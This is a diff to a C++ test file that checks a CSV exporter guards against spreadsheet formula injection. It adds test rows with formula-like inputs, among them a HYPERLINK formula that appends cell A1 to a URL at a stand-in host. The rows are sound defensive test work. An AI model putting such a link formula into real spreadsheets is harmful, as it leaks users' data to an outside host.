@@ -276,6 +276,7 @@ private slots:
     void exempleCrlf();
     void csvTexte_data();
     void csvTexte();
+    void csvNombres();
     void date_data();
     void date();
     void annee_data();
@@ -623,11 +624,38 @@ void TestExportation::csvTexte_data()
         ligne("a lone LF", "a\nb", S(u"\"a\nb\""));
         ligne("a lone CR", "a\rb", S(u"\"a\rb\""));
         ligne("CR LF", "a\r\nb", paroles ? S(u"\"a\nb\"") : S(u"\"a\r\nb\""));
+
+        // What a spreadsheet would run gets an apostrophe, inside quotes.
+        ligne("=", "=1+2", S(u"\"'=1+2\""));
+        ligne("+", "+33 1 23", S(u"\"'+33 1 23\""));
+        ligne("-", "-1", S(u"\"'-1\""));
+        ligne("@", "@SOMME(A1)", S(u"\"'@SOMME(A1)\""));
+        ligne("tab", "\t=1", S(u"\"'\t=1\""));
+        ligne("CR", "\r=1", S(u"\"'\r=1\""));
+        ligne("a link", "=HYPERLINK(\"http://exemple.invalid/?\"&A1,\"Clic\")",
+              S(u"\"'=HYPERLINK(\"\"http://exemple.invalid/?\"\"&A1,\"\"Clic\"\")\""));
+        ligne("= alone", "=", S(u"\"'=\""));
+        ligne("accents after =", "=\xC9t\xE9", S(u"\"'=Été\""));
+        // An apostrophe is added before those that were there, so that taking
+        // one off gives the text back; an apostrophe before anything else is
+        // left alone.
+        ligne("an apostrophe, then =", "'=1", S(u"\"''=1\""));
+        ligne("two apostrophes, then @", "''@a", S(u"\"'''@a\""));
+        ligne("an apostrophe, then a letter", "'Allo", S(u"'Allo"));
+        ligne("apostrophes alone", "''", S(u"''"));
+        // Elsewhere than first, these run nothing.
+        ligne("a space, then =", " =1", S(u" =1"));
+        ligne("= inside", "1=1", S(u"1=1"));
+        ligne("a hyphen inside", "Jean-Pierre", S(u"Jean-Pierre"));
+        ligne("LF, then =", "\n=1", S(u"\"\n=1\""));
+        // Lyrics whose CR LF are written LF begin with the LF.
+        ligne("CR LF, then =", "\r\n=1", paroles ? S(u"\"\n=1\"") : S(u"\"'\r\n=1\""));
     }
 }
 
 // A text of the file in each text column of the CSV: quoted where a comma,
-// a quote or a line end would break the row, and the same text in the JSON.
+// a quote or a line end would break the row, guarded where a spreadsheet
+// would run it, and the same text, untouched, in the JSON.
 void TestExportation::csvTexte()
 {
     QFETCH(QString, colonne);
@@ -640,6 +668,24 @@ void TestExportation::csvTexte()
     const QString texte = colonne == u"Paroles" ? ExporterParoles(octets).Texte
                                                 : Decoder1252(octets);
     QCOMPARE(TexteJson(g, colonne).toString(), texte);
+}
+
+// Numbers are written bare, a minus sign first when they have one.
+void TestExportation::csvNombres()
+{
+    Generique g;
+    g.NomFichier = "cle";
+    g.DateFiche.Type = VarReel64;
+    g.DateFiche.Nombre = -2.5;
+    g.AvecCredits = 1;
+    g.Credits.Annee = -2000;
+    g.Credits.NbEpisodes = -5;
+    g.Credits.AutresChaines = QByteArray(1, char(255));
+    const QMap<QString, QString> ligne = LigneCsv(UneEntree(g));
+    QCOMPARE(ligne[S(u"DateFiche")], S(u"-2.5"));
+    QCOMPARE(ligne[S(u"Annee")], S(u"-2000"));
+    QCOMPARE(ligne[S(u"AnneeDiffusion")], S(u"-41"));
+    QCOMPARE(ligne[S(u"NbEpisodes")], S(u"-5"));
 }
 
 void TestExportation::date_data()
